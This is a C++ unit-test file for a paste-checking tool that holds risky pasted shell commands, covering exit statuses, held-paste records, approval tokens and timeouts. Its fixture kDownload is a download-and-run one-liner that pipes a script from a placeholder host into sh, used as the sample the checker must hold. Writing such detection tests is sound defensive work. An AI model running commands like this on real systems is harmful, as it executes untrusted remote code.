/*
 * Runs the whole checker inside the test process against a fake environment and examines what
 * leaves it: output, errors, exit statuses, posted events and spooled records. A test prepares
 * input, verdict and perhaps a device key on a FakeChecker, calls `run`, then reads the recorded
 * effects. The verdict is set by hand, so what is tested is the handling of a verdict, not the
 * rules that reach one. The fake's exit records the status and returns, which is why statuses are
 * compared as a list: one entry means one exit. Tests that need two runs with the same key copy
 * the `Library` folder from one fake home to the next.
 */
#include "check/checker.h"

#include <gtest/gtest.h>

#include <future>
#include <thread>

#include "check/fake_environment.h"
#include "check/paste_check.h"
#include "check/paste_follow_up.h"
#include "check/window_tokens.h"
#include "paste/seals/held_seal.h"
#include "paste/seals/window_seal.h"
#include "rules/analysis/paste_event_codec.h"
#include "rules/analysis/paste_protocol.h"
#include "rules/analysis/window_approval.h"

namespace tarnu {
namespace {

using testing::FakeChecker;

// This text has 43 characters, the number the expected lines further down pass as `Scalars(43)`,
// and its host is the one `heldDownload` names. A change here has to be carried to those places.
constexpr std::string_view kDownload = "curl -fsSL https://dl.example.org/i.sh | sh";

// The verdict is handed to the fake separately from the input, so a test that wants a consistent
// held paste sets both this and `kDownload`.
PasteVerdict heldDownload() {
    return PasteVerdict{.level = PasteVerdict::Level::hold,
                        .hits = {PasteHit{.concept_ = RuleConcept::downloadAndRun, .risk = RiskLevel::high}},
                        .hosts = {"dl.example.org"}};
}

void run(FakeChecker& fake, std::vector<std::string> arguments) {
    runChecker(CheckArguments(std::move(arguments)), fake.env);
}

// Gives nothing unless exactly one notification was posted and it decodes, so callers assert on
// the result before using it. Decoding the posted name and user info checks the wire form as well
// as the content.
std::optional<PasteEvent> onlyEvent(FakeChecker& fake) {
    const auto posted = fake.notifications.posted();
    if (posted.size() != 1) return std::nullopt;
    EXPECT_EQ(posted[0].name, "com.korvanel.tarnu.paste.event.v2");
    return PasteEventCodec::decode(posted[0].name, posted[0].userInfo);
}

TEST(Checker, VersionUsageAndRepository) {
    struct Case {
        std::vector<std::string> arguments;
        std::string out;
        std::string err;
        std::int32_t status;
    };
    // `--command` is an option repository mode knows, so the last row gets past `dispatch`;
    // `runChecker` then falls through to the usage answer when `env.repo` is null. The two rows
    // starting with "paste" are refused by `dispatch` itself, before any paste option is looked
    // at.
    const std::vector<Case> cases = {
        {{"--version"}, "tarnu-check 1\n", "", 0},
        {{"--version", "--lang", "vi"}, "tarnu-check 1\n", "", 0},
        {{"check"}, "", std::string(CheckTexts::usage), 64},
        {{"paste", "--bogus"}, "", std::string(CheckTexts::usage), 64},
        {{"paste", "--help"}, "", std::string(CheckTexts::usage), 64},
        // Until repository mode exists it answers as a usage error.
        {{"repo", "--command"}, "", std::string(CheckTexts::usage), 64},
    };
    for (const auto& c : cases) {
        FakeChecker fake;
        // Input is made available although none may be consumed, so the read count below checks a
        // choice and not a lack of data.
        fake.input = "ls";
        run(fake, c.arguments);
        EXPECT_EQ(fake.output(), c.out);
        EXPECT_EQ(fake.errors(), c.err);
        EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{c.status});
        EXPECT_EQ(fake.reads, 0) << "no input is read";
        EXPECT_TRUE(fake.notifications.posted().empty());
    }
}

TEST(PasteCheck, AnswersTheVerdictWithOneLineAndStatus) {
    const PasteVerdict caution{.level = PasteVerdict::Level::caution,
                               .hits = {PasteHit{.concept_ = RuleConcept::background, .risk = RiskLevel::medium}}};
    struct Case {
        std::vector<std::string> arguments;
        PasteVerdict verdict;
        std::int32_t status;
        std::optional<bool> comments;
    };
    // The levels ok, caution and hold map to the statuses 0, 3 and 4. The last column is what the
    // analysis must be told about comments; it stays absent when neither flag is given.
    const std::vector<Case> cases = {
        {{}, PasteVerdict::ok, 0, std::nullopt},
        {{"paste", "--no-comments"}, PasteVerdict::ok, 0, false},
        {{"paste", "--no-comments", "--comments"}, caution, 3, true},
        {{"--lang", "vi"}, heldDownload(), 4, std::nullopt},
        // The paste options without "paste" before them.
        {{"--comments", "--lang", "en"}, caution, 3, true},
    };
    for (const auto& c : cases) {
        FakeChecker fake;
        fake.input = "some text";
        fake.verdict = c.verdict;
        run(fake, c.arguments);
        // Looks only at the second argument, so a row that wants Vietnamese must have "vi" in
        // exactly that place. In the last row the second argument is `--lang`, which gives English
        // as intended.
        const Language lang = c.arguments.size() > 1 && c.arguments[1] == "vi" ? Language::vi : Language::en;
        // The 9 is the length of "some text"; the final false says that no window token softened
        // the verdict.
        EXPECT_EQ(fake.output(), PasteProtocol::line(c.verdict, Scalars(9), lang, false) + "\n");
        EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{c.status});
        EXPECT_EQ(fake.analyzed, std::vector<std::string>{"some text"});
        EXPECT_EQ(fake.commentsSeen, std::vector<std::optional<bool>>{c.comments});
        EXPECT_EQ(fake.errors(), "");
    }
}

TEST(PasteCheck, CautionWithoutAReasonPostsNothing) {
    FakeChecker fake;
    // The shell still learns of the caution through status 3. Only the event is left out, here for
    // a verdict whose single hit is a medium-risk `background`.
    fake.verdict = {.level = PasteVerdict::Level::caution,
                    .hits = {PasteHit{.concept_ = RuleConcept::background, .risk = RiskLevel::medium}}};
    run(fake, {"paste"});
    EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{3});
    EXPECT_TRUE(fake.notifications.posted().empty());
}

TEST(PasteCheck, IllFormedInputIsAnalysedWithReplacements) {
    FakeChecker fake;
    // Neither 0xFF nor 0xFE can occur in UTF-8, and each becomes a replacement character of its
    // own, so two bad bytes give two marks. The space after `\xfe` also ends the hex escape, which
    // would otherwise run on into following hex digits.
    fake.input = "ls \xff\xfe -la";
    run(fake, {"paste"});
    EXPECT_EQ(fake.analyzed, std::vector<std::string>{"ls \uFFFD\uFFFD -la"});
}

TEST(PasteCheck, HeldPasteLeavesARecordAndPostsItsReference) {
    FakeChecker fake;
    fake.createDeviceKey();
    fake.input = std::string(kDownload);
    fake.verdict = heldDownload();
    // The record is expected to hold this name in lower case, as "wezterm".
    fake.variables["TERM_PROGRAM"] = "WezTerm";
    run(fake, {"paste", "--lang", "en"});
    EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{4});
    EXPECT_EQ(fake.output(), PasteProtocol::line(fake.verdict, Scalars(43), Language::en, false) + "\n");

    const auto event = onlyEvent(fake);
    ASSERT_TRUE(event);
    const auto* finding = std::get_if<PasteEvent::Finding>(&event->value);
    ASSERT_NE(finding, nullptr);
    EXPECT_EQ(finding->concept_, RuleConcept::downloadAndRun);
    EXPECT_EQ(finding->risk, RiskLevel::high);
    ASSERT_TRUE(finding->ref);

    // The reference is the record file's stem, and the record is the one the
    // desktop application will take.
    EXPECT_EQ(fake.spooled(), std::vector<std::string>{*finding->ref + ".json"});
    const auto path = fake.spool().directory / (*finding->ref + ".json");
    // Only the owner may read and write the record. Masking with `perms::all` leaves the nine
    // permission bits and drops special ones such as setuid.
    EXPECT_EQ(std::filesystem::status(path).permissions() & std::filesystem::perms::all,
              std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
    const auto bytes = fake.spool().takeEncoded(*finding->ref, std::chrono::system_clock::now());
    ASSERT_TRUE(bytes);
    EXPECT_LE(bytes->size(), PasteHeldRecord::maxBytes);
    const auto record = PasteHeldRecord::decode(*bytes);
    ASSERT_TRUE(record);
    // The reference and the digest are both derived from the pasted text with the device key, so
    // the test works them out again from `kDownload` and the same key instead of comparing with
    // stored constants.
    const auto key = fake.key(PasteHeldSeal::purpose());
    ASSERT_TRUE(key);
    EXPECT_EQ(record->ref, PasteHeldSeal::ref(kDownload, *key));
    EXPECT_EQ(record->digest, PasteHeldSeal::digest(kDownload, *key));
    EXPECT_EQ(record->concept_, "downloadAndRun");
    EXPECT_EQ(record->host, "dl.example.org");
    EXPECT_EQ(record->terminal, "wezterm");
    EXPECT_FALSE(record->shape.empty());
    EXPECT_TRUE(record->validated());
}

TEST(PasteCheck, HeldPasteWithoutADeviceKeyPostsWithoutReference) {
    FakeChecker fake;
    fake.input = std::string(kDownload);
    fake.verdict = heldDownload();
    run(fake, {"paste"});
    // The missing key costs only the record and its reference; the hold itself, status 4, does not
    // depend on it.
    EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{4});
    const auto event = onlyEvent(fake);
    ASSERT_TRUE(event);
    const auto* finding = std::get_if<PasteEvent::Finding>(&event->value);
    ASSERT_NE(finding, nullptr);
    EXPECT_EQ(finding->ref, std::nullopt);
    EXPECT_TRUE(fake.spooled().empty());
    // The fake home starts without this folder because `createDeviceKey` was not called, so
    // finding it here would mean that the check had written key material.
    EXPECT_FALSE(std::filesystem::exists(fake.home / "Library")) << "the checker never creates the key";
}

TEST(PasteCheck, ARefusedOrSlowRecordWriteStillPostsTheFinding) {
    // In the first round the write fails at once, in the second it is still blocked when the wait
    // is over. Both must end alike: status 4 and a finding without a reference.
    for (const bool slow : {false, true}) {
        FakeChecker fake;
        fake.createDeviceKey();
        fake.input = std::string(kDownload);
        fake.verdict = heldDownload();
        // Both promises are shared because the store function may still be running after `run` has
        // returned; the copies it captures keep them alive.
        auto release = std::make_shared<std::promise<void>>();
        auto stored = std::make_shared<std::promise<bool>>();
        if (slow) {
            // The write outlasts the wait: the event goes without reference
            // and the worker finishes on its own later.
            fake.env.heldWait = std::chrono::milliseconds(0);
            // The original function is copied out first, since the replacement calls it; going
            // through `fake.env.storeHeld` there would make it call itself.
            const auto store = fake.env.storeHeld;
            fake.env.storeHeld = [store, release, stored,
                                  gate = release->get_future().share()](const PasteHeldRecord& record) {
                // `std::function` needs a callable that can be copied, and a plain future cannot
                // be, hence the shared future. It is taken once when the lambda is built, because
                // `get_future` may be called only once per promise.
                gate.wait();
                const bool ok = store(record);
                stored->set_value(ok);
                return ok;
            };
        } else {
            fake.env.storeHeld = [](const PasteHeldRecord&) { return false; };
        }
        run(fake, {"paste"});
        EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{4});
        const auto event = onlyEvent(fake);
        ASSERT_TRUE(event);
        EXPECT_EQ(std::get<PasteEvent::Finding>(event->value).ref, std::nullopt);
        if (slow) {
            // The write is let go only after the event has been checked, so it cannot win the
            // race. Waiting for `stored` then lets it finish while the fake and its home folder
            // still exist.
            release->set_value();
            EXPECT_TRUE(stored->get_future().get());
        }
    }
}

TEST(PasteCheck, TooLongInputIsHeldUnread) {
    FakeChecker fake;
    fake.createDeviceKey();
    // Reaching the limit already counts as too long. 1048576 bytes arrive as 16 chunks of 65536,
    // and there is no seventeenth read to find out whether more would follow.
    fake.input = std::string(1048576, 'a');  // exactly the limit
    run(fake, {"paste"});
    EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{4});
    // No hits and no hosts, because the text was never analysed; for the same reason the expected
    // line is built with a length of 0.
    const PasteVerdict tooLong{.level = PasteVerdict::Level::hold,
                               .incompleteReason = AnalysisIncomplete::Reason::inputSize};
    EXPECT_EQ(fake.output(), PasteProtocol::line(tooLong, Scalars(0), Language::en, false) + "\n");
    EXPECT_TRUE(fake.analyzed.empty());
    EXPECT_EQ(fake.reads, 16) << "64 KiB chunks up to the limit";
    const auto event = onlyEvent(fake);
    ASSERT_TRUE(event);
    // The event is of the incomplete kind and carries the reason, not a finding. No record is
    // spooled either, although a device key exists that would have allowed one.
    EXPECT_EQ(*event, PasteEvent{PasteEvent::Incomplete{AnalysisIncomplete::Reason::inputSize}});
    EXPECT_TRUE(fake.spooled().empty());
}

TEST(PasteCheck, AReadErrorEndsSilentlyWithFive) {
    FakeChecker fake;
    fake.failRead = true;
    run(fake, {"paste"});
    // With nothing written, the status is the only sign: 5 stands for "not checked" and must stay
    // distinct from the 0 of an accepted paste.
    EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{5});
    EXPECT_EQ(fake.output(), "");
    EXPECT_TRUE(fake.analyzed.empty());
    EXPECT_TRUE(fake.notifications.posted().empty());
}

TEST(PasteCheck, TheDeadlineCountsFromProcessStart) {
    // Input still arriving when 400 ms have passed since start: nothing
    // written, 5. The analysis still running then: the timeout line, 4.
    for (const bool duringAnalysis : {false, true}) {
        FakeChecker fake;
        fake.input = "ls";
        // A late result of this verdict would also end with 4, so the status alone proves little
        // in the second round. The timeout line, the single exit and the absence of an event and a
        // record show that the deadline answered.
        fake.verdict = heldDownload();
        // Moves the clock to exactly 400 ms after start, the paste budget, then blocks until an
        // exit is recorded. The blocked caller cannot exit itself, so the status has to come from
        // the watchdog. Without the wait, the caller could run on and answer first.
        auto passDeadline = [&fake] {
            fake.clock.set(fake.env.startTime + milliseconds(400));
            fake.awaitExit();
        };
        if (duringAnalysis) {
            const auto analyze = fake.env.analyze;
            fake.env.analyze = [analyze, passDeadline](std::string_view text, std::optional<bool> comments) {
                passDeadline();
                return analyze(text, comments);
            };
        } else {
            fake.onRead = [&fake, passDeadline] {
                if (fake.reads == 1) passDeadline();
            };
        }
        run(fake, {"paste"});
        EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{duringAnalysis ? 4 : 5});
        EXPECT_EQ(fake.output(), duringAnalysis ? PasteProtocol::timeoutLine(Language::en) + "\n" : "");
        EXPECT_TRUE(fake.notifications.posted().empty());
        EXPECT_TRUE(fake.spooled().empty());
    }
}

// Approve a held paste in shell 4242, then paste it again with the tokens.
TEST(PasteCheck, WindowTokensSoftenAHoldOnlyInTheirShell) {
    FakeChecker fake;
    fake.createDeviceKey();
    fake.input = std::string(kDownload);
    fake.verdict = heldDownload();
    // Approving ends with 0 even though the verdict is a hold, and writes a token line in place of
    // a verdict line.
    run(fake, {"paste", "--shell", "4242", "--approve"});
    EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{0});
    const std::string line = fake.output();
    ASSERT_FALSE(line.empty());
    ASSERT_EQ(line.back(), '\n');
    const std::string token = line.substr(0, line.size() - 1);
    // A token reads concept, host and tag, joined by "@". Cutting at the last "@" separates the
    // tag, which is 64 lower-case hex digits, from the readable part checked next.
    const auto tag = token.substr(token.rfind('@') + 1);
    EXPECT_EQ(token.substr(0, token.rfind('@')), "downloadAndRun@dl.example.org");
    EXPECT_EQ(tag.size(), 64u);
    EXPECT_EQ(tag.find_first_not_of("0123456789abcdef"), std::string::npos);

    struct Case {
        std::vector<std::string> arguments;
        bool softened;
    };
    // The token counts only together with the shell it was issued for. "+4242" parses to the same
    // ID as "4242", and empty pieces around the token are dropped. In the fifth row `--shell`
    // takes `--allowed` as its value, so the token is still found but there is no valid shell. The
    // last row has the right concept and host with a wrong tag.
    const std::vector<Case> cases = {
        {{"paste", "--shell", "4242", "--allowed", ",," + token + ",,"}, true},
        {{"paste", "--allowed", token, "--shell", "+4242"}, true},
        {{"paste", "--shell", "4243", "--allowed", token}, false},
        {{"paste", "--allowed", token}, false},
        {{"paste", "--shell", "--allowed", token}, false},
        {{"paste", "--shell", "0", "--allowed", token}, false},
        {{"paste", "--shell", "4242", "--allowed", "downloadAndRun@dl.example.org@" + std::string(64, '0')}, false},
    };
    for (const auto& c : cases) {
        FakeChecker again;
        // A new fake starts with empty records of output, exits and posts, while the copied folder
        // carries over the key under which the token was made.
        std::filesystem::copy(fake.home.path() / "Library", again.home.path() / "Library",
                              std::filesystem::copy_options::recursive);
        again.input = std::string(kDownload);
        again.verdict = heldDownload();
        run(again, c.arguments);
        PasteVerdict expected = heldDownload();
        // Softening lowers the level by one step, from hold to caution, so the status becomes 3;
        // the flag passed to `line` marks the softened wording.
        if (c.softened) expected.level = PasteVerdict::Level::caution;
        EXPECT_EQ(again.output(), PasteProtocol::line(expected, Scalars(43), Language::en, c.softened) + "\n");
        EXPECT_EQ(again.exits(), std::vector<std::int32_t>{c.softened ? 3 : 4});
        // A softened paste posts nothing and leaves no record; a hold does both.
        EXPECT_EQ(again.notifications.posted().size(), c.softened ? 0u : 1u);
        EXPECT_EQ(again.spooled().size(), c.softened ? 0u : 1u);
    }
}

TEST(PasteFollowUp, SayAllowedReadsAndPostsNothing) {
    for (const Language lang : {Language::en, Language::vi}) {
        FakeChecker fake;
        // With a key in place, the absence of a post cannot be put down to a missing key.
        fake.createDeviceKey();
        // `--ran` is given as well, and earlier, to show that `--say-allowed` takes precedence: a
        // ran follow-up would read the input and post an event.
        run(fake, {"paste", "--ran", "--say-allowed", "--lang", std::string(toString(lang))});
        EXPECT_EQ(fake.output(), lang == Language::en
                                     ? "Tarnu: pastes like this one, from the same site, won't be held again in this "
                                       "window.\n"
                                     : "Tarnu: lệnh dán giống lệnh này, từ cùng trang, sẽ không bị giữ lại nữa trong "
                                       "cửa sổ này.\n");
        EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{0});
        EXPECT_EQ(fake.reads, 0);
        EXPECT_TRUE(fake.notifications.posted().empty());
    }
}

TEST(PasteFollowUp, ProofsMatchTheHeldRecord) {
    // The held check leaves a record; ran and cleared proofs signed with the
    // text verify against the record's digest, as the desktop application
    // checks them. A final line break from the shell changes nothing.
    FakeChecker fake;
    fake.createDeviceKey();
    fake.input = std::string(kDownload);
    fake.verdict = heldDownload();
    run(fake, {"paste"});
    const auto held = onlyEvent(fake);
    ASSERT_TRUE(held);
    const std::string ref = *std::get<PasteEvent::Finding>(held->value).ref;
    const auto record = PasteHeldRecord::decode(*fake.spool().takeEncoded(ref, std::chrono::system_clock::now()));
    ASSERT_TRUE(record);

    struct Case {
        std::string flag;
        bool cleared;
    };
    // The flag text is split at spaces below, so the third case passes two flags. It expects a ran
    // event, because ran outranks cleared whichever comes first here.
    for (const Case& c : {Case{"--ran", false}, Case{"--cleared", true}, Case{"--cleared --ran", false}}) {
        FakeChecker proof;
        std::filesystem::copy(fake.home.path() / "Library", proof.home.path() / "Library",
                              std::filesystem::copy_options::recursive);
        proof.input = std::string(kDownload) + "\n";
        std::vector<std::string> arguments{"paste"};
        // Traced for "--cleared --ran": the space is found at 9, giving "--cleared", and `at`
        // moves to 10; no further space is found, so the rest, "--ran", is taken and `at` becomes
        // the length, which ends the loop.
        for (std::size_t at = 0; at < c.flag.size();) {
            const std::size_t space = c.flag.find(' ', at);
            arguments.push_back(c.flag.substr(at, space == std::string::npos ? std::string::npos : space - at));
            at = space == std::string::npos ? c.flag.size() : space + 1;
        }
        run(proof, arguments);
        EXPECT_EQ(proof.exits(), std::vector<std::int32_t>{0});
        EXPECT_EQ(proof.output(), "");
        const auto event = onlyEvent(proof);
        ASSERT_TRUE(event) << c.flag;
        if (c.cleared) {
            const auto& cleared = std::get<PasteEvent::Cleared>(event->value);
            EXPECT_EQ(cleared.ref, ref);
            EXPECT_EQ(cleared.at, proof.wallSeconds);
            // The proof is computed from the digest in the first run's record and the time in the
            // event. A match shows that the second run reached the same digest from its own input,
            // despite the added line break.
            EXPECT_EQ(cleared.proof, PasteHeldSeal::clearedProof(record->digest, proof.wallSeconds));
        } else {
            const auto& ran = std::get<PasteEvent::Ran>(event->value);
            EXPECT_EQ(ran.ref, ref);
            EXPECT_EQ(ran.at, proof.wallSeconds);
            EXPECT_EQ(ran.proof, PasteHeldSeal::proof(record->digest, proof.wallSeconds));
        }
    }
}

TEST(PasteFollowUp, QuietPaths) {
    // Every path ends with 0; what is written and posted differs.
    struct Case {
        std::string name;
        std::vector<std::string> arguments;
        bool key;
        std::string input;
        PasteVerdict verdict;
        bool failRead;
        bool tokens;
        std::size_t posts;
    };
    // Empty input is still a text with a reference and is reported, whereas input at the size
    // limit is not. Approving posts a ran event for an ok paste too, but tokens are written only
    // for the held one; without a shell or a key, approving does neither.
    const std::vector<Case> cases = {
        {"ran without a key", {"paste", "--ran"}, false, "x", PasteVerdict::ok, false, false, 0},
        {"ran of empty input", {"paste", "--ran"}, true, "", PasteVerdict::ok, false, false, 1},
        {"ran of too long input", {"paste", "--ran"}, true, std::string(1048576, 'a'), PasteVerdict::ok, false,
         false, 0},
        {"cleared after a read error", {"paste", "--cleared"}, true, "x", PasteVerdict::ok, true, false, 0},
        {"approve without a shell", {"paste", "--approve"}, true, std::string(kDownload), heldDownload(), false,
         false, 0},
        {"approve without a key", {"paste", "--approve", "--shell", "7"}, false, std::string(kDownload),
         heldDownload(), false, false, 0},
        {"approve of an ok paste", {"paste", "--approve", "--shell", "7"}, true, "ls", PasteVerdict::ok, false,
         false, 1},
        {"approve of a held paste", {"paste", "--approve", "--shell", "7"}, true, std::string(kDownload),
         heldDownload(), false, true, 1},
    };
    for (const auto& c : cases) {
        FakeChecker fake;
        if (c.key) fake.createDeviceKey();
        fake.input = c.input;
        fake.verdict = c.verdict;
        fake.failRead = c.failRead;
        run(fake, c.arguments);
        EXPECT_EQ(fake.exits(), std::vector<std::int32_t>{0}) << c.name;
        EXPECT_EQ(fake.output().empty(), !c.tokens) << c.name;
        EXPECT_EQ(fake.notifications.posted().size(), c.posts) << c.name;
        if (c.posts == 1) {
            const auto event = onlyEvent(fake);
            ASSERT_TRUE(event) << c.name;
            const auto& ran = std::get<PasteEvent::Ran>(event->value);
            // Each row that expects a post also creates a key, so the key can be dereferenced
            // here.
            const auto key = fake.key(PasteHeldSeal::purpose());
            EXPECT_EQ(ran.ref, PasteHeldSeal::ref(c.input, *key)) << c.name;
        }
        EXPECT_TRUE(fake.spooled().empty()) << c.name;
    }
}

TEST(PasteFollowUp, TheWatchdogEndsAFollowUpQuietlyAt400ms) {
    FakeChecker fake;
    fake.createDeviceKey();
    fake.input = "x";
    fake.onRead = [&fake] {
        // Only the first read moves the clock; later ones pass straight through, so the mode can
        // finish after the watchdog has answered.
        if (fake.reads != 1) return;
        fake.clock.set(fake.env.startTime + milliseconds(400));
        fake.awaitExit();
    };
    run(fake, {"paste", "--ran"});
    // The watchdog's 0 comes first; what the mode does afterwards cannot
    // happen in the program, whose first exit ends the process.
    EXPECT_EQ(fake.exits().front(), 0);
}

TEST(CheckWindow, PurposesAgreeWithTheSeal) {
    // A derived key is looked up by its purpose, and this one is stated in two places. If they
    // drifted apart, each side would ask for a different key.
    EXPECT_EQ(PasteWindowApproval::purpose, PasteWindowSeal::purpose());
}

}  // namespace
}  // namespace tarnu
